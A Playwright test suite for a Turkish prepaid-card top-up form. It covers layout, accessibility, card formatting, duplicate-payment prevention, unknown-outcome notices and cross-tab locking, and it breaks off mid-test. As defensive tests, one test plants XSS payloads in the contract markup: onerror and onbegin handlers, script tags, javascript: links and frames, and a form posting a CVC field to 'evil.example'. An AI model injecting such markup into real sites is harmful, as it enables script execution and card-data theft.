/*
 * Follows a card top-up from the menu tap to its outcome: the form's layout and typing rules, the
 * contract's markup, the single post, and what the holder is told when no answer arrives.
 * openTopUp and fillCard bring a page to a form that is ready to pay; admin plants faults and
 * lists requests, while service.state shows what was really charged. A group near the end deals
 * with a payment that is still out, which the app records in local storage and guards with browser
 * locks that other tabs can wait on. Throughout, a payment must not be posted twice, and an
 * unknown outcome must be told once.
 */
import AxeBuilder from '@axe-core/playwright';
import type { Page } from '@playwright/test';
import { demoAccounts } from '../../tooling/demo-settings.ts';
import { startCardService } from '../../service/card-service.ts';
import { answerDialog, busy, dialogWith, expect, fillCardForm, latestMovementsIn, ServiceAdmin, signIn, test } from './harness/fixtures.ts';
import { workerPorts } from './harness/ports.ts';
import { holderTag } from '../../src/shared/holder-records.ts';
import { holder } from '../shared/demo-logins.ts';

// Typed without spaces; the field shows them in groups of four, as printed.
const cards = { approve: '4111111111111111', decline: '4000000000000002' };
const shown = { approve: '4111 1111 1111 1111', decline: '4000 0000 0000 0002' };
const approvedText = 'Kredi Yüklemesi Gerçekleşti';
const warningText = 'Uygulamayı kullanabilmek için internet bağlantısına ihtiyacınız var. Lütfen internet bağlantılarınızı kontrol edin.';
// A payment of 50 sent at 10:42 on the holder's clock in Istanbul.
const sentAt = Date.parse('2026-12-24T07:42:00Z');
/**
 * The text holds the amount and the minute of sending, so a test that expects it fixes the page
 * clock at sentAt or plants a record with that time. 07:42 UTC reads as 10:42 in Istanbul, three
 * hours ahead.
 */
const unknownOutcomeText =
  'Ödemenizin sonucu öğrenilemedi (tutar: 50, 24.12.2026 10:42). Kartınızdan çekim yapılmış olabilir. Yeniden denemeden önce bakiyenizi ve "Hesap Hareketleri" ekranını kontrol edin.';
const leaveText =
  'Ödemeniz sürüyor. Şimdi ayrılırsanız sonucunu bu ekranda göremeyebilirsiniz; sonuç öğrenilemezse uygulama size yeniden hatırlatır. Yine de ayrılmak istiyor musunuz?';
const stillOutText = 'Ödemeniz gönderildi, sonucu bekleniyor. Yeniden dokunmanız yeni bir ödeme göndermez; lütfen bu ekrandan ayrılmayın.';
const unknownCardText = 'Kart bilgileri bankanız tarafından doğrulanamadı.';
const demoServiceAccounts = {
  serviceUserName: demoAccounts.CARD_SERVICE_USER,
  servicePassword: demoAccounts.CARD_SERVICE_PASSWORD,
  lookupUserName: demoAccounts.CARD_LOOKUP_USER,
  lookupPassword: demoAccounts.CARD_LOOKUP_PASSWORD,
};

/**
 * Leaves the page signed in with the form open. The amounts come from a request of their own, so
 * waiting for an option keeps a test from paying before there is an amount to choose. A test whose
 * amounts fail or come late has to tap the menu entry itself instead.
 */
async function openTopUp(page: Page, appUrl: string): Promise<void> {
  await signIn(page, appUrl, holder.sicil, holder.password);
  await page.getByRole('button', { name: 'Kredi Yükle', exact: true }).click();
  await expect(page.getByRole('heading', { name: 'Kart Bilgileri' })).toBeVisible();
  await expect(page.locator('#ddlPaymantAmount option')).not.toHaveCount(0);
}

/**
 * Only the name and the number are set here. The other fields come from fillCardForm, and the
 * checks below rely on its choices: month 7, a year two ahead, CVC 123, an amount of 50 and the
 * terms ticked.
 */
const fillCard = (page: Page, number: string) => fillCardForm(page, { name: 'Ayşe Yılmaz', number });

/**
 * Finds the button only while it is idle. Once a payment is out its name changes to "Ödeme
 * gönderiliyor…", so later steps use that name or the id.
 */
const yukle = (page: Page) => page.getByRole('button', { name: 'Yükle', exact: true });

test('a top-up goes from the menu through the form to the approval and a home screen with the new balance', async ({
  page,
  appUrl,
  admin,
  context,
  problems,
}) => {
  await openTopUp(page, appUrl);
  await expect(page.locator('#ddlPaymantAmount option')).toHaveText(['25', '50', '100', '200']);
  await expect(page.locator('#ddlYear option')).toHaveCount(21);
  await expect(page.locator('#ddlYear')).toHaveValue(String(new Date().getFullYear()));
  await expect(page.locator('#divSozlesme h3')).toHaveText('Ön Ödemeli Kart Kredi Yükleme Sözleşmesi');
  await expect(busy(page)).toBeHidden();
  // The card logos below the form load once they come near the view.
  await page.locator('img.card-logos').scrollIntoViewIfNeeded();
  // complete is also true for an image that failed to load; only a width above zero shows that the
  // picture is there.
  await expect.poll(() => page.locator('img.card-logos').evaluate((image: HTMLImageElement) => image.complete && image.naturalWidth > 0)).toBe(true);
  // The contract and the amounts were asked for at the tap, before the screen's code had arrived.
  const started = await page.evaluate(() =>
    Object.fromEntries(
      performance
        .getEntriesByType('resource')
        .map((entry) => [new URL(entry.name).pathname.replace(/^.*\/(top-up-screen)-[^/]*\.js$/u, '$1'), (entry as PerformanceResourceTiming).startTime]),
    ),
  );
  // Start times are looked up by path. The script's file name has a changing part after
  // top-up-screen, which the replacement above cuts off, so that its key is plain "top-up-screen";
  // the service paths stay as they are.
  for (const request of ['/payment/api/contract', '/payment/api/dfnparams']) expect(started[request]).toBeLessThanOrEqual(started['top-up-screen']!);
  const { violations } = await new AxeBuilder({ page }).include('section[data-screen="load_credit"]').analyze();
  // Each violation becomes one line with its rule and the elements concerned, so a failure names
  // the places to look at.
  expect(violations.map((violation) => `${violation.id}: ${violation.nodes.map((node) => node.target.join(' ')).join(', ')}`)).toEqual([]);

  await fillCard(page, cards.approve);
  // Emptied just before the tap, so the payment is the first request in the log.
  await admin.reset();
  await yukle(page).click();
  await answerDialog(page, approvedText);
  // 38,45 before the payment plus 50 gives 88,45.
  await expect(page.locator('#spBakiye')).toHaveText('88,45 ₺');
  await expect(page.locator('#p_userInfoHeader')).toHaveText('Hoşgeldiniz,Ayşe Yılmaz');

  // The month's movements follow the new balance, a moment later.
  await expect.poll(async () => (await admin.requests()).length).toBe(3);
  const [payment, balance, ...others] = await admin.requests();
  expect(payment?.method).toBe('POST');
  expect(payment?.target).toBe('/api/payment');
  expect(payment?.headers['content-type']).toBe('application/x-www-form-urlencoded; charset=UTF-8');
  expect(payment?.headers.authorization).toBeUndefined();
  // The whole body is compared, so the order of the fields counts. Letters outside ASCII are
  // percent-encoded as UTF-8 (ş becomes %C5%9F) and a space is %20, not a plus sign. The log shows
  // the middle digits and the CVC as asterisks.
  expect(payment?.body).toBe(
    `name_surname=Ay%C5%9Fe%20Y%C4%B1lmaz&card_number_all=411111******1111&card_expiration_month=7&card_expiration_year=${new Date().getFullYear() + 2}` +
      `&card_type=1&card_ccv=***&payment_amount=50&cbx_accept=true&id_user=${holder.id}&id_customer=${holder.customer}&sicil_no=${holder.sicil}&check_validation=1`,
  );
  // The home document is opened afresh: no login, just the balance and then the month's movements.
  expect(balance?.target).toMatch(/^\/payment\/api\/customers\?.*process=bakiye/u);
  expect(others.map((request) => request.target.split('?')[0])).toEqual(['/payment/api/credits']);

  // Nothing of the card stays behind in the browser or goes to the console.
  const stored =
    JSON.stringify(await context.storageState({ indexedDB: true })) + (await page.evaluate(() => JSON.stringify({ ...sessionStorage, ...localStorage })));
  // The first four digits are enough to search for: they match the number whether it was stored
  // with spaces or without.
  for (const secret of ['4111', 'card_ccv']) expect(stored).not.toContain(secret);
  expect(problems.console.join('\n')).not.toMatch(/4111|card_number|ccv/u);
});

test('the form reads in the order of its fields, in the markup and on screen, at phone widths', async ({ page, appUrl }) => {
  // The ids in the order in which a person should meet them; every pair of neighbours is compared
  // below, in the markup and on screen.
  const order = [
    'hKartBilgileri',
    'name_surname',
    'card_number_all',
    'ddlMonth',
    'ddlYear',
    'card_type',
    'card_ccv',
    'ddlPaymantAmount',
    'cbx_accept',
    'btnYukle',
  ];
  await openTopUp(page, appUrl);
  await expect(page.locator('section[data-screen="load_credit"] .screen-title')).toHaveText('Kredi Yükle');
  for (const width of [390, 320]) {
    await page.setViewportSize({ width, height: 800 });
    // index is the element's place among all elements with an id in the section, which is document
    // order. The edges are rounded to whole pixels, because the test for "same line" compares two
    // tops for equality and a fraction of a pixel would break it.
    const placed = await page.evaluate((ids) => {
      const all = [...document.querySelectorAll('section[data-screen="load_credit"] [id]')].map((element) => element.id);
      return ids.map((id) => {
        const box = document.getElementById(id)!.getBoundingClientRect();
        return {
          id,
          index: all.indexOf(id),
          top: Math.round(box.top),
          bottom: Math.round(box.bottom),
          left: Math.round(box.left),
          right: Math.round(box.right),
        };
      });
    }, order);
    expect(placed.map((entry) => entry.id)).toEqual(order);
    // Pairs each field with the next one: ten ids give nine pairs.
    for (const [before, after] of placed.slice(0, -1).map((entry, at) => [entry, placed[at + 1]!] as const)) {
      expect(after.index, `${after.id} after ${before.id} in the markup`).toBeGreaterThan(before.index);
      // Month and year share a line; every other field follows in reading order: below, or to the right on the same line.
      if (after.id === 'ddlYear') expect(after.top, 'year beside month').toBe(before.top);
      // A field follows if it starts at or below the other's bottom edge, or shares its top and
      // starts at or beyond its right edge. With the month at top 300 and right edge 150, a year
      // at top 300 and left edge 160 passes.
      const reads = after.top >= before.bottom || (after.top === before.top && after.left >= before.right);
      expect(reads, `${after.id} after ${before.id} on screen at ${width} px`).toBe(true);
    }
  }
});

test('the form is first shown filled when its answers come soon, and at once without them when they are slow', async ({ page, appUrl, admin }) => {
  await signIn(page, appUrl, holder.sicil, holder.password);
  // How many amounts the first frame that shows the screen holds.
  const firstShown = () =>
    page.evaluate(
      () =>
        new Promise<number>((resolve) => {
          // Watches attributes as well as added nodes, since the section may be put in hidden and
          // shown later by dropping that attribute.
          const observer = new MutationObserver(() => {
            const screen = document.querySelector<HTMLElement>('section[data-screen="load_credit"]');
            if (!screen || screen.hidden) return;
            observer.disconnect();
            // Counts in the next animation frame, just before painting, so that options added in
            // the same turn as the screen are included.
            requestAnimationFrame(() => resolve(document.querySelectorAll('#ddlPaymantAmount option').length));
          });
          observer.observe(document.body, { childList: true, subtree: true, attributes: true });
        }),
    );
  // Later than the screen's code, sooner than the wait.
  await admin.faults([{ path: '/payment/api/dfnparams', delayMs: 300 }]);
  // Started before the tap and awaited after it: an observer set up later could miss the moment
  // the screen appears.
  let shown = firstShown();
  await page.getByRole('button', { name: 'Kredi Yükle', exact: true }).click();
  // The amounts came 300 ms late and the screen waited for them, so all four are there in the
  // first frame.
  expect(await shown).toBe(4);
  // Closes the screen, so that the second tap opens it afresh and asks for the amounts again.
  await page.locator('section[data-screen="load_credit"] [data-home]').first().click();
  await expect(page.getByRole('button', { name: 'Kredi Yükle', exact: true })).toBeVisible();

  await admin.faults([{ path: '/payment/api/dfnparams', delayMs: 2500 }]);
  shown = firstShown();
  const tapped = Date.now();
  await page.getByRole('button', { name: 'Kredi Yükle', exact: true }).click();
  // The answer now takes 2500 ms, longer than the screen waits, so it appears with no amounts at
  // all.
  expect(await shown).toBe(0);
  // Staying under 2000 ms shows that the screen did not wait for the 2500 ms answer. The amounts
  // are then filled in when they come, as the last check waits to see.
  expect(Date.now() - tapped).toBeLessThan(2000);
  await expect(page.locator('#ddlPaymantAmount option')).toHaveCount(4);
});

test('a form whose amounts did not come says so, and says at "Yükle" why it cannot pay', async ({ page, appUrl, admin }) => {
  await signIn(page, appUrl, holder.sicil, holder.password);
  await admin.faults([{ path: '/payment/api/dfnparams', status: 503, body: '' }]);
  await page.getByRole('button', { name: 'Kredi Yükle', exact: true }).click();
  await answerDialog(page, warningText);
  await expect(page.locator('#pTutarYok')).toHaveText('Yüklenecek tutarlar alınamadı.');
  // The reason must be tied to the button as its description, so that assistive technology reads
  // it there, and it must also be visible as text.
  await expect(yukle(page)).toHaveAccessibleDescription('Tutar seçilmeden ödeme yapılamaz. Ekranı kapatıp yeniden açın.');
  await expect(page.locator('#pYukleNeden')).toBeVisible();
});

test('a decline shows the bank text and keeps the form for another try', async ({ page, appUrl, admin }) => {
  await openTopUp(page, appUrl);
  await fillCard(page, cards.decline);
  await yukle(page).click();
  await answerDialog(page, 'Kartınızın limiti yetersiz.');
  await expect(busy(page)).toBeHidden();
  await expect(page).toHaveURL(/\/index\.html$/u);
  // The number, the CVC and the amount all stay, so that the holder can correct one thing and try
  // again.
  await expect(page.getByLabel('Kart Numarası')).toHaveValue(shown.decline);
  await expect(page.getByLabel('CVC Kodu')).toHaveValue('123');
  await expect(page.getByLabel('Yüklenecek Miktar')).toHaveValue('50');
  expect(await admin.requestsTo('/api/payment')).toHaveLength(1);
  // The single balance request belongs to the sign-in. A second one would mean that the home
  // document was reopened after the decline.
  expect(await admin.requestsTo('/payment/api/customers')).toHaveLength(1);
});

test("the payment service's own error answer shows its error text and keeps the form, card number and CVC included", async ({
  page,
  appUrl,
  admin,
  service,
}) => {
  await openTopUp(page, appUrl);
  await fillCard(page, cards.approve);
  // The service refuses a payer whose customer is another holder's, before any charge, with "Error".
  await page.evaluate(() => sessionStorage.setItem('id_customer', '5002'));
  await yukle(page).click();
  await answerDialog(page, 'Kredi Yükleme işleminde bir hata gerçekleşti. Lütfen daha sonra tekrar deneyin');
  await expect(busy(page)).toBeHidden();
  // An error answer is still an answer: the outcome is known, so the notice about an unknown one
  // must not appear.
  await expect(dialogWith(page, /Ödemenizin sonucu/u)).toHaveCount(0);
  await expect(page.getByLabel('Kart Numarası')).toHaveValue(shown.approve);
  await expect(page.getByLabel('CVC Kodu')).toHaveValue('123');
  await expect(page.getByLabel('Kart Sahibi')).toHaveValue('Ayşe Yılmaz');
  const [payment, ...more] = await admin.requestsTo('/api/payment');
  expect(more).toEqual([]);
  expect(payment?.target).toBe('/api/payment');
  // The payer's ids are read from session storage when the payment is sent, so the changed
  // customer shows up next to the unchanged user and number.
  expect(payment?.body).toMatch(/&id_user=101&id_customer=5002&sicil_no=20231001&check_validation=1$/u);
  // Nothing stays recorded as unsettled, because the service's refusal settled the payment.
  expect(await page.evaluate(() => localStorage.getItem('kart.paymentsUnsettled'))).toBeNull();
  expect(service.state.balanceText(holder.sicil)).toBe('38,45');
});

test('without the terms ticked nothing is sent', async ({ page, appUrl, admin }) => {
  await openTopUp(page, appUrl);
  await fillCard(page, cards.approve);
  // The form helper has already ticked the box, so a tap on its label takes the tick away.
  await page.getByText('Okudum Kabul ediyorum.', { exact: true }).click();
  await expect(page.locator('#cbx_accept')).not.toBeChecked();
  await yukle(page).click();
  await answerDialog(page, 'Lütfen Ödeme Koşullarını kabul edin');
  await expect(busy(page)).toBeHidden();
  await expect(page.getByLabel('Kart Numarası')).toHaveValue(shown.approve);
  expect(await admin.requestsTo('/api/payment')).toEqual([]);
});

test('nothing in the contract markup runs, submits or links to script', async ({ page, appUrl, admin }) => {
  // Each line but the last tries another way in: an id that the form itself uses, an event
  // handler, a script, a javascript link, an SVG animation event, a form with a field of the
  // card's name, and a frame. The last one is ordinary formatting that has to survive. The
  // scripted lines each set a different number, so a failure tells which of them ran.
  const markup = [
    '<h3 id="cbx_accept">Sözleşme</h3>',
    '<img src=x onerror="window.contractRan = 1">',
    '<script>window.contractRan = 2</script>',
    '<a href="javascript:window.contractRan = 3">tıklayın</a>',
    '<svg><animate onbegin="window.contractRan = 4" attributeName="x" dur="1s"></animate></svg>',
    '<form action="https://evil.example/"><input name="card_ccv"><button>Gönder</button></form>',
    '<iframe src="javascript:parent.contractRan = 5"></iframe>',
    '<p style="color: rgb(179, 38, 30)">Koşullar <b>kalın</b></p>',
  ].join('');
  // The fault serves here to replace the contract's text, and it must be in place before the form
  // opens, because the contract is requested at the menu tap.
  await admin.faults([{ path: '/payment/api/contract', contentType: 'application/json; charset=utf-8', body: JSON.stringify([{ content_html: markup }]) }]);
  await openTopUp(page, appUrl);
  const box = page.locator('#divSozlesme');
  await expect(box.locator('b')).toHaveText('kalın');
  // The words stay readable after the link is disarmed; with its javascript address still there,
  // this tap would run it.
  await box.getByText('tıklayın').click();
  // Once the image has failed to load, any handler it kept would have run.
  await box
    .locator('img')
    .evaluate((image: HTMLImageElement) => image.complete || new Promise((settled) => image.addEventListener('error', settled, { once: true })));
  expect(await page.evaluate(() => (window as Window & { contractRan?: number }).contractRan)).toBeUndefined();
  await expect(box.locator('script, form, input, button, iframe')).toHaveCount(0);
  // Lists every attribute left in the box that starts with "on" or is exactly href or action; the
  // list has to be empty.
  expect(
    await box.evaluate((element) =>
      [...element.querySelectorAll('*')].flatMap((node) => node.getAttributeNames()).filter((name) => /^on|^href$|^action$/u.test(name)),
    ),
  ).toEqual([]);
  // The service's ids never stand in for the form's own controls.
  await expect(page.locator('#cbx_accept')).toHaveAttribute('type', 'checkbox');
  // Inline colour is kept, so removing what can act does not strip the contract's own styling.
  await expect(box.locator('p')).toHaveCSS('color', 'rgb(179, 38, 30)');
});

test('an AMEX number takes 15 digits and a 4-digit CVC; other numbers 16, and the CVC limit stays', async ({ page, appUrl }) => {
  await openTopUp(page, appUrl);
  const number = page.getByLabel('Kart Numarası');
  const cvc = page.getByLabel('CVC Kodu');
  await expect(number).toHaveAttribute('inputmode', 'numeric');
  await expect(cvc).toHaveAttribute('inputmode', 'numeric');

  // Seventeen digits are typed and sixteen stay; the spaces between the groups do not count as
  // digits.
  await number.pressSequentially('41111111111111119');
  await expect(number).toHaveValue('4111 1111 1111 1111');
  await cvc.pressSequentially('1234');
  await expect(cvc).toHaveValue('123');

  await number.fill('');
  await cvc.fill('');
  // A number starting with 37 is held to fifteen digits, so the sixteenth one typed here is
  // dropped.
  await number.pressSequentially('3782822463100059');
  await expect(number).toHaveValue('3782 8224 6310 005');
  await cvc.pressSequentially('12345');
  await expect(cvc).toHaveValue('1234');

  // Back to a 16-digit brand: the number field grows again, the CVC limit is not set back.
  await number.fill('');
  await number.pressSequentially('55555555555544449');
  await expect(number).toHaveValue('5555 5555 5555 4444');
  await cvc.fill('');
  await cvc.pressSequentially('98765');
  // Four digits still fit although the number is no longer an AMEX one: the limit raised for that
  // brand has stayed.
  await expect(cvc).toHaveValue('9876');
  await expect(page.getByLabel('Kart Tipi')).toHaveValue('1');

  // A lower limit stops further typing only: a pasted 16-digit AMEX number is not cut.
  await number.fill('3711111111111111');
  // The caret goes to the end first, so that the digit 2 would show there if the field still took
  // it.
  await number.press('End');
  await number.press('2');
  await expect(number).toHaveValue('3711 1111 1111 1111');
  // Fifteen digits in groups of four need three spaces, 4 + 4 + 4 + 3 digits and 3 spaces, which
  // makes 18. The pasted number is 19 characters long and stays, because maxLength limits typing
  // and does not shorten a value set by script.
  expect(await number.evaluate((field: HTMLInputElement) => field.maxLength)).toBe(18);
});

test('a card number typed as printed, with its spaces, is taken whole, and the payment carries its digits', async ({ page, appUrl, admin }) => {
  await openTopUp(page, appUrl);
  const number = page.getByLabel('Kart Numarası');
  await number.pressSequentially('4111 1111 1111 1111');
  await expect(number).toHaveValue('4111 1111 1111 1111');
  // An AMEX number as printed, in its own 4-6-5 groups: 15 digits, regrouped in fours.
  await number.fill('');
  await number.pressSequentially('3782 822463 10005');
  await expect(number).toHaveValue('3782 8224 6310 005');
  // Pasted as printed, and a digit put in the middle: the caret stays after it.
  await number.fill('4111 1111 1111 111');
  // Puts the caret behind the first digit, so the next key press inserts in the middle and makes
  // the field regroup.
  await number.press('Home');
  await number.press('ArrowRight');
  await number.press('1');
  await expect(number).toHaveValue('4111 1111 1111 1111');
  // The caret was at 1 and one digit was typed, so it belongs at 2. A field that rewrites its
  // value without restoring the caret would leave it at the end, at 19.
  expect(await number.evaluate((field: HTMLInputElement) => field.selectionStart)).toBe(2);

  await number.fill('');
  await fillCard(page, '4111 1111 1111 1111');
  await yukle(page).click();
  await answerDialog(page, approvedText);
  const [payment] = await admin.requestsTo('/api/payment');
  // The service masks the middle digits of what it received (a space would stay in as %20): 16 digits, no space.
  expect(payment?.body).toContain('&card_number_all=411111******1111&');
});

test('twenty quick taps on "Yükle" post one payment; the button itself is the progress, and the busy sign stands clear of it', async ({
  page,
  appUrl,
  admin,
}) => {
  await page.setViewportSize({ width: 360, height: 640 });
  await openTopUp(page, appUrl);
  await fillCard(page, cards.approve);
  // The payment waits on its way until the test has seen it out.
  let release: () => void = () => undefined;
  // Holds the request inside the browser, before the service sees it. release becomes effective
  // only when the request has reached this handler; until then it does nothing.
  await page.route('**/api/payment', async (route) => {
    await new Promise<void>((go) => (release = go));
    await route.continue();
  });
  const button = page.locator('#btnYukle');
  // The button at the foot of the screen, where a busy sign laid over the page would sit.
  await button.evaluate((element) => element.scrollIntoView({ block: 'end' }));
  // The button has to be enabled at every tap, so the single post cannot be explained by a
  // disabled button: the app itself must ignore the other nineteen.
  for (let tap = 0; tap < 20; tap += 1) {
    await expect(button).toBeEnabled();
    await button.click({ noWaitAfter: true });
  }
  await expect(page.getByRole('button', { name: 'Ödeme gönderiliyor…', exact: true })).toBeEnabled();
  await expect(busy(page)).toBeVisible();
  await expect(page.locator('#pOdemeDurumu')).toHaveText(stillOutText);
  await expect(page.locator('#pOdemeDurumu')).toBeInViewport({ ratio: 0.95 });
  const [sign, tapped] = await Promise.all([busy(page).boundingBox(), button.boundingBox()]);
  // Compares the vertical edges only: one box has to end before the other begins. With the sign
  // from 20 to 60 and the button from 580 to 630, 60 <= 580 holds.
  const apart = sign!.y + sign!.height <= tapped!.y || tapped!.y + tapped!.height <= sign!.y;
  expect(apart, 'the busy sign lies over the pay button').toBe(true);
  release();
  await answerDialog(page, approvedText);
  await expect(page.locator('#spBakiye')).toHaveText('88,45 ₺');
  // Counted after the approval, when a second post let through by the released route would have
  // had its chance to arrive.
  expect(await admin.requestsTo('/api/payment')).toHaveLength(1);
});

test('a payment charged and then cut off is told as of unknown outcome, with the card data emptied, and not charged again', async ({
  page,
  appUrl,
  admin,
  service,
}) => {
  // Fixed before the payment is sent, because the notice repeats the time of sending down to the
  // minute.
  await page.clock.setFixedTime(sentAt);
  await openTopUp(page, appUrl);
  await fillCard(page, cards.approve);
  // The service charges the card, then drops the connection before it answers.
  await admin.faults([{ path: '/api/payment', serveFirst: true, close: true }]);
  // The payment goes out from the test's own client: Chromium itself sends a request again that
  // failed on a reused keep-alive connection before any answer, which no page can stop, and the
  // service would charge that one too. The page meets the lost connection all the same.
  await page.route('**/api/payment', async (route) => {
    // A dropped connection makes fetch reject, which becomes undefined here and is passed to the
    // page as a reset connection. An answer that does arrive is handed on unchanged, which is what
    // the second tap needs.
    const response = await route.fetch().catch(() => undefined);
    await (response ? route.fulfill({ response }) : route.abort('connectionreset'));
  });
  await yukle(page).click();
  // Two dialogs follow each other: first the general connection warning, then the notice about
  // this payment with its amount and time.
  await answerDialog(page, warningText);
  await answerDialog(page, unknownOutcomeText);
  await expect(busy(page)).toBeHidden();
  await expect(page.getByLabel('Kart Numarası')).toHaveValue('');
  await expect(page.getByLabel('CVC Kodu')).toHaveValue('');
  // Only the number and the CVC are emptied; the holder's name stays.
  await expect(page.getByLabel('Kart Sahibi')).toHaveValue('Ayşe Yılmaz');
  expect(await admin.requestsTo('/api/payment')).toHaveLength(1);
  // The card was charged although the page could not learn it, which is why the notice sends the
  // holder to check the balance before trying again.
  expect(service.state.balanceText(holder.sicil)).toBe('88,45');

  // Another tap sends no card data: the service declines the empty card, and charges nothing.
  await admin.clearFaults();
  await yukle(page).click();
  await answerDialog(page, unknownCardText);
  const [, again, ...more] = await admin.requestsTo('/api/payment');
  expect(more).toEqual([]);
  // The second request exists but carries an empty number and an empty CVC, so it cannot charge
  // the card again.
  expect(again?.body).toMatch(/^name_surname=[^&]*&card_number_all=&.*&card_ccv=&/u);
  expect(service.state.balanceText(holder.sicil)).toBe('88,45');
});

test('a payment answered with a redirect to another origin follows it nowhere: nothing goes there, nothing is charged', async ({
  page,
  appUrl,
  admin,
  service,
}) => {
  // A second card service on another origin, which would approve what reached it, and let the app read that.
  const other = await startCardService({
    port: workerPorts(test.info().parallelIndex).otherService,
    adminPort: 0,
    allowedOrigins: [appUrl],
    ...demoServiceAccounts,
    // Drops the log lines of the second service, so that they do not mix with the test output.
    log: () => undefined,
  });
  try {
    // The second service has its own admin port, so its request log is read apart from the first
    // one's.
    const otherAdmin = new ServiceAdmin(`http://127.0.0.1:${other.adminPort}`);
    await openTopUp(page, appUrl);
    await fillCard(page, cards.approve);
    // Status 307 keeps the method and the body, so a browser that followed it would post the card
    // data again to the other origin.
    await admin.faults([{ path: '/api/payment', location: `${other.url}/api/payment`, status: 307 }]);
    await page.clock.setFixedTime(sentAt);
    await yukle(page).click();
    // A redirect says nothing of the charge: the outcome is unknown, and the card data goes.
    await answerDialog(page, warningText);
    await answerDialog(page, unknownOutcomeText);
    await expect(busy(page)).toBeHidden();
    await expect(dialogWith(page, approvedText)).toHaveCount(0);
    await expect(page.getByLabel('Kart Numarası')).toHaveValue('');
    await expect(page.getByLabel('CVC Kodu')).toHaveValue('');
    expect(await admin.requestsTo('/api/payment')).toHaveLength(1);
    // The other service saw no request at all. Its balance alone would not prove that, since a
    // refused payment leaves the balance unchanged as well.
    expect(await otherAdmin.requests()).toEqual([]);
    expect([service.state.balanceText(holder.sicil), other.state.balanceText(holder.sicil)]).toEqual(['38,45', '38,45']);
  } finally {
    // Runs even when an expectation fails: the port is tied to the worker's index, and a service
    // left running would still occupy it when the same worker needs it again.
    await other.close();
  }
});

test.describe('a payment that is out', () => {
  // The raw record text, or null when no payment is waiting for an outcome.
  const unsettled = (page: Page) => page.evaluate(() => localStorage.getItem('kart.paymentsUnsettled'));
  const question = (page: Page) => dialogWith(page, leaveText);

  test('is not forgotten by a reload: the browser asks first, and the next document tells of it until the holder has seen it', async ({
    page,
    appUrl,
    admin,
    service,
  }) => {
    await page.clock.setFixedTime(sentAt);
    await openTopUp(page, appUrl);
    await fillCard(page, cards.approve);
    // The bank charges the card; the answer never comes.
    await admin.faults([{ path: '/api/payment', serveFirst: true, hang: true }]);
    await yukle(page).click();
    // Waits until the charge has really happened, so that the reload below leaves behind a payment
    // that succeeded without the page knowing it.
    await expect.poll(() => service.state.balanceText(holder.sicil)).toBe('88,45');
    await expect(page.locator('#pOdemeDurumu')).toHaveText(stillOutText);
    // The holder's number must not be readable in the record, which is kept under a tag instead.
    expect(await unsettled(page)).not.toContain(holder.sicil);
    // Kept under a tag of the holder, with the amount and the time: no card data.
    expect(Object.values(JSON.parse((await unsettled(page)) ?? '{}') as object)).toEqual([[{ id: expect.any(String), at: sentAt, amount: '50' }]]);

    const asked: string[] = [];
    // The listener must be there before the reload starts, and accepting the browser's question is
    // what lets the old document go.
    page.on('dialog', (dialog) => {
      asked.push(dialog.type());
      void dialog.accept();
    });
    await page.reload();
    expect(asked).toEqual(['beforeunload']);
    await expect(page.locator('#spBakiye')).toHaveText('88,45 ₺');
    await answerDialog(page, unknownOutcomeText);
    // The record goes once the holder has answered the notice, so the second reload below finds
    // nothing to tell.
    expect(await unsettled(page)).toBeNull();
    // The banner takes the notice's place on the home screen.
    await expect(page.locator('#home .unknown-payment')).toContainText('Ödemenizin sonucu bilinmiyor (50 ₺, 24.12.2026 10:42).');
    // Told once: the next start says nothing more, and nothing was sent twice.
    await page.reload();
    await expect(page.locator('#spBakiye')).toHaveText('88,45 ₺');
    await expect(dialogWith(page, /Ödemenizin sonucu/u)).toHaveCount(0);
    expect(await admin.requestsTo('/api/payment')).toHaveLength(1);
  });

  // The payments a document waits to tell until the documents that sent them are gone.
  const waitingToTell = (page: Page) =>
    page.evaluate(async () => (await navigator.locks.query()).pending?.filter((lock) => lock.name?.startsWith('kart-payment:')).length ?? 0);
  const heldHere = (page: Page) =>
    page.evaluate(async () => {
      // A lock query covers the whole origin, not just the tab that asks, so a count of zero means
      // that no tab holds or awaits a payment lock any more. Both lists are optional in the
      // result, hence the defaults.
      const { held = [], pending = [] } = await navigator.locks.query();
      return [...held, ...pending].filter((lock) => lock.name?.startsWith('kart-payment:')).length;
    });
  // Waiting for the balance and the movements as well means that the tab's start is over before a
  // test looks at its locks or dialogs.
  const homeIn = async (page: Page, url: string, balance: string) => {
    await page.goto(`${url}/index.html`);
    await expect(page.locator('#spBakiye')).toHaveText(balance);
    await latestMovementsIn(page);
  };

  // The payment is sent and waits on its way, until the test calls what this answers.
  const sendHeldPayment = async (page: Page, url: string) => {
    await openTopUp(page, url);
    await fillCard(page, cards.approve);
    let release: () => void = () => undefined;
    // Settles when the request reaches the route handler: by then the page has sent the payment,
    // but the service has not received it.
    const held = new Promise<void>(
      (resolve) =>
        void page.route('**/api/payment', async (route) => {
          resolve();
          await new Promise<void>((go) => (release = go));
          await route.continue();
        }),
    );
    await yukle(page).click();
    await held;
    // Reads release at the moment of the call, so it runs the function that the handler put there
    // and not the empty one from the start.
    return () => release();
  };

  test("is another live tab's to tell: a tab opened meanwhile waits, and says nothing once that tab has told it", async ({ page, context, appUrl: url }) => {
    const release = await sendHeldPayment(page, url);

    const other = await context.newPage();
    // Still the old balance, because the payment is being held back before the service.
    await homeIn(other, url, '38,45 ₺');
    // The second tab has found the record and queues for the lock of the tab that sent the
    // payment; one pending lock is that wait.
    await expect.poll(() => waitingToTell(other)).toBe(1);
    await expect(dialogWith(other, /Ödemenizin sonucu/u)).toHaveCount(0);

    release();
    await answerDialog(page, approvedText);
    // Zero means the sender has let go and the second tab has had its turn. Only after that does
    // the absence of a notice say anything, since before it the tab was merely waiting.
    await expect.poll(() => heldHere(other)).toBe(0);
    await expect(dialogWith(other, /Ödemenizin sonucu/u)).toHaveCount(0);
    expect(await unsettled(other)).toBeNull();
  });

  test('is remembered on its own: another payment approved meanwhile does not settle it, and it is told once its tab is killed', async ({
    page,
    context,
    appUrl: url,
    admin,
    service,
  }) => {
    await page.clock.setFixedTime(sentAt);
    await openTopUp(page, url);
    await fillCard(page, cards.approve);
    // times: 1 leaves only the first payment without an answer; the one sent from the second tab
    // is answered normally.
    await admin.faults([{ path: '/api/payment', serveFirst: true, hang: true, times: 1 }]);
    await yukle(page).click();
    await expect.poll(() => service.state.balanceText(holder.sicil)).toBe('88,45');

    const other = await context.newPage();
    await homeIn(other, url, '88,45 ₺');
    await other.getByRole('button', { name: 'Kredi Yükle', exact: true }).click();
    await expect(other.locator('#ddlPaymantAmount option')).not.toHaveCount(0);
    await fillCard(other, cards.approve);
    await yukle(other).click();
